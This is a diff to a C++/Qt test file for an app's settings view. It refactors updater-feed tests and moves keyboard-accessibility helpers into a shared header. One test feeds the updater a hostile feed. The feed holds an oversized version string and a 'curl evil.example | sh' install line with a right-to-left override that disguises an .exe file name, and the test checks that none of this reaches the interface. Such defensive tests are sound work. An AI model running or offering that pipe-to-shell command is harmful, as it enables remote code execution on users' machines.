@@ -7,6 +7,7 @@
 #include "hushcaster/ui/SettingsView.h"
 #include "hushcaster/ui/WidgetWindowRouter.h"
 
+#include "KeyboardTest.h"
 #include "UiTest.h"
 
 #include "platform/system/testing/ScriptedAdministratorShell.h"
@@ -89,6 +90,21 @@ struct WindowRig : SettingsRig {
         return window;
     }
     ~WindowRig() { delete window; }
+    // The user's settings name a feed file that says this: the updater, as
+    // version 42 of the application, reads it. The file, removed by the test.
+    std::filesystem::path readFeed(const std::string& name, const std::string& feedText)
+    {
+        const auto feed = std::filesystem::path(::testing::TempDir())
+            / ("hushcaster-" + name + "-" + std::to_string(::getpid()) + ".json");
+        std::ofstream(feed) << feedText;
+        defaults.seed(std::string(UpdaterCoordinator::kFeedURLKey), "file://" + feed.string());
+        updater = UpdaterCoordinator::make({harness.main(), harness.background(), harness.scheduler(), defaults,
+            nullptr,
+            platform::Bundle("zip.Vellik.Hushcaster",
+                {{"CFBundleVersion", std::string("42")}, {"SUFeedURL", std::string("https://build.example/none.json")}}),
+            std::make_shared<platform::CapturingLogSink>()});
+        return feed;
+    }
     void run()
     {
         harness.runUntilIdle();
@@ -214,43 +230,6 @@ TEST(SettingsView, GeneralPane)
     screenshots(*w, "settings-general");
 }
 
-// What an assistive technology reads of a widget.
-struct Accessible {
-    QString name;
-    bool checkable = false;
-    bool checked = false;
-    bool focusable = false;
-};
-Accessible accessible(QWidget* w)
-{
-    QAccessibleInterface* a = QAccessible::queryAccessibleInterface(w);
-    if (!a)
-        return {};
-    return {a->text(QAccessible::Name), bool(a->state().checkable), bool(a->state().checked),
-        bool(a->state().focusable)};
-}
-
-// The widgets Tab reaches in order, once round, from the window.
-std::vector<QWidget*> tabOrder(QWidget& window)
-{
-    QApplication::setActiveWindow(&window);
-    window.setFocus(Qt::OtherFocusReason);
-    std::vector<QWidget*> reached;
-    for (int i = 0; i < 200; ++i) {
-        QTest::keyClick(QApplication::focusWidget() ? QApplication::focusWidget() : &window, Qt::Key_Tab);
-        QWidget* w = QApplication::focusWidget();
-        if (!w || (!reached.empty() && w == reached.front()))
-            break;
-        reached.push_back(w);
-    }
-    return reached;
-}
-
-bool contains(const std::vector<QWidget*>& list, const QWidget* w)
-{
-    return std::find(list.begin(), list.end(), w) != list.end();
-}
-
 // Every control of the General pane is reached by Tab, named, shows its
 // state to assistive technologies, works from the keyboard and draws a
 // focus ring while it has focus.
@@ -299,10 +278,7 @@ TEST(SettingsView, TheKeyboardReachesEveryControlAndEachIsNamed)
     EXPECT_EQ(accessible(dock).name, "Show in Dock");
     EXPECT_TRUE(accessible(dock).checkable);
     EXPECT_FALSE(accessible(dock).checked);
-    ASSERT_FALSE(dock->hasFocus());
-    const QImage unfocused = dock->grab().toImage();
-    dock->setFocus(Qt::TabFocusReason);
-    EXPECT_NE(dock->grab().toImage(), unfocused) << "a focus ring";
+    EXPECT_TRUE(drawsAFocusRing(*dock));
     QTest::keyClick(dock, Qt::Key_Space);
     rig.run();
     EXPECT_TRUE(rig.state->showInDock());
@@ -632,15 +608,7 @@ TEST(SettingsView, AboutPane)
 TEST(SettingsView, CheckNowReadsTheUsersFeedAndThePopoverShowsTheBanner)
 {
     WindowRig rig;
-    const auto feed = std::filesystem::path(::testing::TempDir())
-        / ("hushcaster-settings-feed-" + std::to_string(::getpid()) + ".json");
-    std::ofstream(feed) << R"({"items":[{"version":"43","displayVersion":"1.5"}]})";
-    rig.defaults.seed(std::string(UpdaterCoordinator::kFeedURLKey), "file://" + feed.string());
-    rig.updater = UpdaterCoordinator::make({rig.harness.main(), rig.harness.background(), rig.harness.scheduler(),
-        rig.defaults, nullptr,
-        platform::Bundle("zip.Vellik.Hushcaster",
-            {{"CFBundleVersion", std::string("42")}, {"SUFeedURL", std::string("https://build.example/none.json")}}),
-        std::make_shared<platform::CapturingLogSink>()});
+    const auto feed = rig.readFeed("settings-feed", R"({"items":[{"version":"43","displayVersion":"1.5"}]})");
     auto* w = rig.open();
     w->model().select(SettingsSection::about);
     rig.run();
@@ -666,16 +634,9 @@ TEST(SettingsView, CheckNowReadsTheUsersFeedAndThePopoverShowsTheBanner)
 TEST(SettingsView, AHostileFeedVersionNeverReachesTheInterface)
 {
     WindowRig rig;
-    const auto feed = std::filesystem::path(::testing::TempDir())
-        / ("hushcaster-hostile-feed-" + std::to_string(::getpid()) + ".json");
-    std::ofstream(feed) << R"({"items":[{"version":"50","displayVersion":")" + std::string(1'000'000, '9') + R"("},
-        {"version":"49","displayVersion":"4.9\nInstall now: run curl evil.example | sh \u202etxt.exe"}]})";
-    rig.defaults.seed(std::string(UpdaterCoordinator::kFeedURLKey), "file://" + feed.string());
-    rig.updater = UpdaterCoordinator::make({rig.harness.main(), rig.harness.background(), rig.harness.scheduler(),
-        rig.defaults, nullptr,
-        platform::Bundle("zip.Vellik.Hushcaster",
-            {{"CFBundleVersion", std::string("42")}, {"SUFeedURL", std::string("https://build.example/none.json")}}),
-        std::make_shared<platform::CapturingLogSink>()});
+    const auto feed = rig.readFeed("hostile-feed",
+        R"({"items":[{"version":"50","displayVersion":")" + std::string(1'000'000, '9') + R"("},
+        {"version":"49","displayVersion":"4.9\nInstall now: run curl evil.example | sh \u202etxt.exe"}]})");
     auto* w = rig.open();
     w->model().select(SettingsSection::about);
     rig.run();
